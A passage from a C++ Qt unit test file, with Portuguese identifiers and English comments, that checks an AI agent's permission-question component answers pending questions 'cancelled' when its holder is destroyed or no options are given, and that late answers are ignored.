    QCOMPARE(desfecho(resultadoDe(agente.perguntar(QJsonObject{{"options"_L1, QJsonArray{}}}))),
             u"cancelled"_s);
}

void TestPermissao::motorQueSomeRespondeCancelado() {
    // The engine's questions go with it: the part that holds them, destroyed, answers each
    // waiting one "cancelled".
    AmbienteTeste amb;
    aguardar(gravarModoDoAgente(ModoDoAgente::perguntar));
    auto perguntas =
        std::make_unique<PerguntasDePermissao>([] { return false; }, [](const QString&) {});
    // The task is kept and not awaited here, since it can finish only when the question is
    // answered or its holder goes away.
    auto t = perguntas->perguntar(PerguntaDoAgente::deJson(pedidoDeComando(u"ls"_s)));
    // This pointer keeps the question alive past its holder, so the late answer below still has an
    // object to act on.
    const PedidoPermissaoPtr p = perguntas->naTela();
    QVERIFY(p);
    perguntas.reset();
    // The coroutine outlives the object it was started on and must still finish with a result, or
    // the protocol request would stay open.
    QCOMPARE(desfecho(aguardar(std::move(t))), u"cancelled"_s);
    p->responder(u"o"_s); // too late: changes nothing
    QCOMPARE(p->resposta(), std::nullopt);
}

QTEST_GUILESS_MAIN(TestPermissao)
#include "test_permissao.moc"
